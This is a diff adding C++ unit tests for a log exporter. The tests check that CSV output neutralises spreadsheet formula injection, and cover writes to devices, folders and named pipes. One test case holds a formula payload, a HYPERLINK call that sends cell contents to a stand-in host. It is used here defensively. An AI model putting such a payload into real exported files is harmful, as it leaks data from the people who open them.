@@ -7,8 +7,11 @@
 
 #include <gtest/gtest.h>
 
+#include <cstring>
+#include <fcntl.h>
 #include <string>
 #include <sys/stat.h>
+#include <unistd.h>
 #include <vector>
 
 namespace daylogtest {
@@ -65,11 +68,47 @@ TEST_F(LogDaysTest, ExportIsRfc4180InUtf8WithCrLf)
                                    "2002-05-01,,0.00\r\n");
 }
 
+// A spreadsheet runs a field starting with one of =+-@, a tab or a CR as a formula; such a
+// description goes out quoted with a single quote before it, whatever else it holds.
+TEST_F(LogDaysTest, ADescriptionASpreadsheetWouldRunIsExportedAsText)
+{
+    const struct {
+        const char* description;
+        const char* field;
+    } cases[] = {
+        {"=1+1", "\"'=1+1\""},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
+        {"+31 6", "\"'+31 6\""},
+        {"-10% vet", "\"'-10% vet\""},
+        {"@SUM(A1)", "\"'@SUM(A1)\""},
+        {"\tTab", "\"'\tTab\""},
+        {"\rCR", "\"'\rCR\""},
+        // Only the first character counts.
+        {"Yoghurt -10%", "Yoghurt -10%"},
+        {" =1", " =1"},
+        {"'=1", "'=1"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.description);
+        CLogDay day;
+        day.year = 2002, day.month = 5, day.day = 1;
+        day.entries = {{c.description, 1.5}};
+        EXPECT_EQ(LogDaysToCsv({day}), std::string("date,description,points\r\n2002-05-01,") + c.field + ",1.50\r\n");
+    }
+}
+
 TEST_F(LogDaysTest, AMissingLogHasNoDaysAndAnUnreadableOneFails)
 {
     std::vector<CLogDay> days(1);
-    EXPECT_TRUE(LogReadAllDays(CString(log.string()), days));
+    bool missing = false;
+    EXPECT_TRUE(LogReadAllDays(CString(log.string()), days, &missing));
     EXPECT_TRUE(days.empty());
+    EXPECT_TRUE(missing);
+    WriteBytes(log, "");
+    EXPECT_TRUE(LogReadAllDays(CString(log.string()), days, &missing));
+    EXPECT_FALSE(missing) << "an empty log is there";
+    fs::remove(log);
     EXPECT_EQ(LogDaysToCsv(days), "date,description,points\r\n");
     fs::create_directory(log);
     EXPECT_FALSE(LogReadAllDays(CString(log.string()), days));
@@ -95,6 +134,46 @@ TEST_F(LogDaysTest, AWholeFileIsReplacedInOneStepKeepingItsLinkAndMode)
     EXPECT_FALSE(LogReplaceFile(CString((dir / "nergens" / "x.csv").string()), "x"));
     EXPECT_EQ(errno, ENOENT);
     EXPECT_EQ(FilesIn(dir), (std::set<std::string>{"echt.csv", "link.csv"}));
+}
+
+// What cannot be renamed over is written into, as a shell's ">" would, and its real error told;
+// a folder is refused as one.
+TEST_F(LogDaysTest, ATargetThatIsNoFileIsWrittenIntoOrRefused)
+{
+    fs::create_symlink("/dev/full", dir / "vol.csv");
+    fs::create_directory(dir / "map");
+    const struct {
+        std::string target;
+        bool written;
+        int error;
+    } cases[] = {
+        {"/dev/null", true, 0},
+        {"/dev/full", false, ENOSPC},
+        {(dir / "vol.csv").string(), false, ENOSPC},
+        {(dir / "map").string(), false, EISDIR},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.target);
+        errno = 0;
+        EXPECT_EQ(LogReplaceFile(CString(c.target), "date,description,points\r\n"), c.written);
+        if (!c.written) {
+            EXPECT_EQ(errno, c.error) << std::strerror(errno);
+        }
+    }
+    EXPECT_TRUE(fs::is_symlink(dir / "vol.csv"));
+    EXPECT_TRUE(fs::is_empty(dir / "map"));
+
+    // A named pipe with a reader: the bytes arrive through it.
+    const fs::path pipe = dir / "pijp";
+    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
+    const int reader = ::open(pipe.c_str(), O_RDONLY | O_NONBLOCK);
+    ASSERT_GE(reader, 0);
+    EXPECT_TRUE(LogReplaceFile(CString(pipe.string()), "door de pijp"));
+    char got[32] = {};
+    EXPECT_EQ(::read(reader, got, sizeof got), 12);
+    ::close(reader);
+    EXPECT_STREQ(got, "door de pijp");
+    EXPECT_EQ(FilesIn(dir), (std::set<std::string>{"vol.csv", "map", "pijp"}));
 }
 
 } // namespace
